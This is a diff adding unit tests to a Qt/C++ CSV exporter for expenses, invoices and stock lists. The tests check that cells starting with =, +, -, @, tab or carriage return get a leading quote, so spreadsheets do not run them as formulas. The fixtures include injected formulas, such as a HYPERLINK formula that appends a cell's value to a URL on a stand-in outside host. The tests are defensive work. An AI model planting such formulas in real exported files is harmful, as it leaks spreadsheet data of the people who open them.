@@ -129,6 +129,29 @@ private slots:
         QTest::newRow("a bare field with a separator is quoted")
             << AusgabeInfo{mit([](Ausgabe &a) { a.datum = u"5.3.;26"_s; }), {}, {}}
             << "\"5.3.;26\";Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"\";;;\n"_ba;
+        // Spreadsheets run these as formulas, quoted or not; negative amounts stay numbers.
+        QTest::newRow("formula in the description")
+            << AusgabeInfo{mit([](Ausgabe &a) {
+                               a.beschreibung = u"=HYPERLINK(\"http://x.example/?\"&A1;\"Beleg\")"_s;
+                               a.betrag = -3;
+                           }),
+                           {}, {}}
+            << "2026-03-05;Ausgabe;\"Material\";\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Beleg\"\")\";\"\";"
+               "\"\";;;-3,00\n"_ba;
+        QTest::newRow("plus, minus, at, tab and carriage return")
+            << AusgabeInfo{mit([](Ausgabe &a) {
+                               a.kategorie = u"+1"_s;
+                               a.beschreibung = u"-2+3"_s;
+                               a.km = -4;
+                           }),
+                           u"@SUMME(A1)"_s, u"\tAnton"_s}
+            << "2026-03-05;Ausgabe;\"'+1\";\"'-2+3\";\"'@SUMME(A1)\";\"'\tAnton\";;-4,00;\n"_ba;
+        QTest::newRow("a bare field with a formula")
+            << AusgabeInfo{mit([](Ausgabe &a) { a.datum = u"\r=1+1"_s; }), {}, {}}
+            << "\"'\r=1+1\";Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"\";;;\n"_ba;
+        QTest::newRow("inside the text it stays")
+            << AusgabeInfo{mit([](Ausgabe &a) { a.beschreibung = u"Dübel =, +, -, @"_s; }), {}, {}}
+            << "2026-03-05;Ausgabe;\"Material\";\"D\xC3\xBC" "bel =, +, -, @\";\"\";\"\";;;\n"_ba;
     }
 
     void ausgabe()
@@ -171,6 +194,16 @@ private slots:
                            }),
                            u"Haus"_s, {}}
             << "24.12.2025;\"RE;1\";Rechnung;\"\";\"Haus\";612,40;offen;bald;\n"_ba;
+        QTest::newRow("formulas in the texts, a negative amount")
+            << BerichtInfo{mit([](Bericht &b) {
+                               b.nummer = u"=1+1"_s;
+                               b.betrag = -4783.41;
+                               b.status = u"@x"_s;
+                               b.faellig = u"-bald"_s;
+                           }),
+                           u"+Haus"_s, u"=HYPERLINK(\"http://x.example\")"_s}
+            << "07.03.2025;'=1+1;Rechnung;\"'=HYPERLINK(\"\"http://x.example\"\")\";\"'+Haus\";-4783,41;'@x;"
+               "'-bald;\n"_ba;
     }
 
     void journal()
@@ -197,6 +230,20 @@ private slots:
                             + lagerKopf2
                             + "\"Haus; Nord\";\"VR 200\";\"Rahmen 2,00 m\";12\n"
                               "\"Zu\";\"X\";\"Alt \"\"1\"\"\";-1\n"_ba);
+    }
+
+    // Text cells that a spreadsheet would run get a leading '; the stock figures stay numbers, a negative one too.
+    void lagerlisteMitFormeln()
+    {
+        const Teil teil{.kuerzel = u"-SF 60"_s, .name = u"=HYPERLINK(\"http://x.example\")"_s, .kategorie = u"rahmen"_s,
+                        .bestand = 1, .einheit = u"@Stk."_s};
+        const QByteArray bytes = inBytes([&](QIODevice &d) {
+            Csv::schreibeLagerliste(d, {{teil, 3}}, {{u"+Baustelle"_s, {{teil, 3}}}});
+        });
+        QCOMPARE(bytes, bom + lagerKopf
+                            + "\"'-SF 60\";\"'=HYPERLINK(\"\"http://x.example\"\")\";\"Rahmen\";\"'@Stk.\";1;3;-2;;\n"
+                              "\n"_ba
+                            + lagerKopf2 + "\"'+Baustelle\";\"'-SF 60\";\"'=HYPERLINK(\"\"http://x.example\"\")\";3\n"_ba);
     }
 
     void geraetNimmtNichts()
